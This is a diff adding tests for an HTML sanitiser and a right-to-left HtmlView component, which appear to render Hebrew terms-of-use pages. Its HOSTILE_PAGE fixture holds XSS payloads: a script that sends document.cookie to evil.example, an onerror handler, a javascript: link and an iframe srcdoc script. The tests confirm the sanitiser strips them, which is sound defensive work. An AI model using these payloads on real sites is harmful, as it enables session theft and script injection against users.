@@ -1,12 +1,28 @@
 // @vitest-environment happy-dom
 // @vitest-environment-options {"settings": {"handleDisabledFileLoadingAsSuccess": true}}
-import { cleanup, render, screen } from '@testing-library/react';
+import { cleanup, render, screen, waitFor } from '@testing-library/react';
 import { afterEach, describe, expect, it } from 'vitest';
+import { overrideSettings } from '../settings';
 import { HtmlView } from './html_view';
 import './happy_dom_purify';
 import { cleanStyle, sanitizeHtml } from './html_sanitizer';
 
-afterEach(cleanup);
+afterEach(() => {
+  cleanup();
+  overrideSettings();
+});
+
+// A legal page as a hostile server might send it.
+const HOSTILE_PAGE = '<h2>תנאי שימוש</h2>'
+  + '<p>ברוכים הבאים<script>fetch("https://evil.example/steal?c="+document.cookie)</script></p>'
+  + '<img src="https://evil.example/none.png" onerror="alert(1)" alt="a">'
+  + '<p><a href="javascript:alert(2)">לחצו כאן</a></p>'
+  + '<iframe srcdoc="<script>alert(3)</script>"></iframe>'
+  + '<p><img src="http://tracker.example/pixel.gif" alt="pixel">סוף</p>'
+  + '<img src="//tracker.example/p2.gif"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">'
+  + '<img src="uploads/app/logo.svg" alt="logo"><img src="https://cdn.velnora.example/a.png" alt="cdn">'
+  + '<img src="http://api.velnora.test/velnora/public/uploads/app/logo.svg" alt="own">'
+  + '<img src="../api/user/view_faster" alt="api">';
 
 
 // Parsed back, so the checks do not hang on attribute order or quoting.
@@ -65,6 +81,24 @@ describe('sanitizeHtml', () => {
     expect(parsed(sanitizeHtml(html)).querySelector('a')!.hasAttribute('href')).toBe(false);
   });
 
+  it('takes the hostile page apart: no script, handler, javascript: link, frame, nor a picture outside the rule', () => {
+    overrideSettings({ apiBaseUrl: 'http://api.velnora.test' });
+    const clean = sanitizeHtml(HOSTILE_PAGE, { inertLinks: false });
+    const box = parsed(clean);
+    expect(box.querySelector('script, iframe, [onerror]')).toBeNull();
+    expect(clean).not.toMatch(/alert|javascript|document\.cookie|tracker\.example|data:/i);
+    expect(box.querySelector('a')?.hasAttribute('href')).toBe(false);
+    expect(box.querySelector('a')?.textContent).toBe('לחצו כאן');
+    expect([...box.querySelectorAll('img')].map((i) => [i.getAttribute('alt'), i.getAttribute('src')])).toEqual([
+      ['a', 'https://evil.example/none.png'],
+      ['logo', 'http://api.velnora.test/velnora/public/uploads/app/logo.svg'],
+      ['cdn', 'https://cdn.velnora.example/a.png'],
+      ['own', 'http://api.velnora.test/velnora/public/uploads/app/logo.svg'],
+    ]);
+    // The text around a dropped picture stays.
+    expect(box.textContent).toContain('סוף');
+  });
+
   it('keeps text looks in a style attribute and drops the rest', () => {
     const cases: Array<[string, string]> = [
       ['color: red; font-weight: bold', 'color: red; font-weight: bold'],
@@ -84,11 +118,12 @@ describe('sanitizeHtml', () => {
 });
 
 describe('HtmlView', () => {
-  it('renders the sanitised HTML right to left', () => {
+  it('renders the sanitised HTML right to left, and nothing before the sanitiser is in', async () => {
     render(<HtmlView testId="html" html={'<p onclick="steal()">תנאי <a href="https://x.example">שימוש</a></p><script>steal()</script>'} />);
     const view = screen.getByTestId('html');
+    expect(view.innerHTML).toBe('');
     expect(view.getAttribute('dir')).toBe('rtl');
-    expect(view.textContent).toBe('תנאי שימוש');
+    await waitFor(() => expect(view.textContent).toBe('תנאי שימוש'));
     expect(view.querySelector('script, [onclick], a[href]')).toBeNull();
   });
 });
